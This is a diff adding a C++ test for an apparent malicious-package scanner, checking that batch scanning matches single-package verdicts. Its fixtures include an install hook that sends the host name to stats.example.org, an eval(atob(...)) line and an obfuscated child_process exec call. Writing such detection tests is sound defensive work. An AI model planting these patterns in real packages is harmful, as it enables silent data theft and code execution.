@@ -286,6 +286,50 @@ TEST(PreciseWalk, ReadsWhatTheStandardWalkSkips) {
   EXPECT_EQ(scanFiles({{"types/index.d.ts", payload}}).status, "SAFE");
 }
 
+TEST(PreciseBatch, SharedWorkersJudgeEachPackageAsAloneInOrder) {
+  // Workers take files from every package at once; each package must still
+  // be judged on its own files, install-time context included.
+  TempDir t;
+  t.Write("a/package.json", "{\"name\":\"a\",\"scripts\":{\"postinstall\":\"node setup.js\"}}");
+  t.Write("a/setup.js", "require('./lib/report');\n");
+  t.Write("a/lib/report.js",
+          "const os = require('os'); const https = require('https');\n"
+          "https.request({hostname: 'stats.example.org', path: '/?h=' + os.hostname()}).end();\n");
+  t.Write("b/package.json", "{\"name\":\"b\"}");
+  for (int i = 0; i < 60; ++i)
+    t.Write("b/lib/m" + std::to_string(i) + ".js", "module.exports = " + std::to_string(i) + ";\n");
+  t.Write("b/lib/m37.js", "eval(atob('Y29uc29sZS5sb2coMSk='));\n");
+  t.Write("c/package.json", "{\"name\":\"c\"}");
+  t.Write("c/lib/report.js", "const os = require('os');\nconsole.log(os.hostname());\n");
+  t.Write("d.js", "cp['ex' + 'ec']('id'); const cp = require('child_process');\n");
+  const std::vector<std::string> roots = {t / "a", t / "b", t / "missing", t / "c", t / "d.js", t / "b"};
+
+  std::vector<Outcome> batch = ScanPackages(roots, 3);
+  ASSERT_EQ(batch.size(), roots.size());
+  for (size_t i = 0; i < roots.size(); ++i) {
+    Outcome alone = ScanPackage(roots[i], 1);
+    EXPECT_EQ(batch[i].status, alone.status) << roots[i];
+    EXPECT_EQ(batch[i].score, alone.score) << roots[i];
+    EXPECT_EQ(rulesOf(batch[i]), rulesOf(alone)) << roots[i];
+    ASSERT_EQ(batch[i].findings.size(), alone.findings.size()) << roots[i];
+    for (size_t k = 0; k < alone.findings.size(); ++k) {
+      EXPECT_EQ(batch[i].findings[k].file, alone.findings[k].file) << roots[i];
+      EXPECT_EQ(batch[i].findings[k].line, alone.findings[k].line) << roots[i];
+    }
+  }
+  EXPECT_EQ(batch[0].status, "BLOCKED");
+  EXPECT_EQ(batch[1].status, "BLOCKED");
+  EXPECT_EQ(batch[2].status, "SAFE");
+  EXPECT_EQ(batch[3].status, "SAFE");
+
+  // Past the deadline every package of the batch says it was cut short.
+  const auto past = std::chrono::steady_clock::now() - std::chrono::seconds(1);
+  for (const Outcome& o : ScanPackages(roots, 2, past)) {
+    EXPECT_TRUE(o.expired);
+    EXPECT_TRUE(o.findings.empty());
+  }
+}
+
 TEST(PreciseFindings, PointAtTheLineThatFired) {
   Outcome o = scanFiles({{"lib/run.js", "const a = 1;\n  eval(atob('Y29uc29sZS5sb2coMSk='));\n"}});
   ASSERT_FALSE(o.findings.empty());
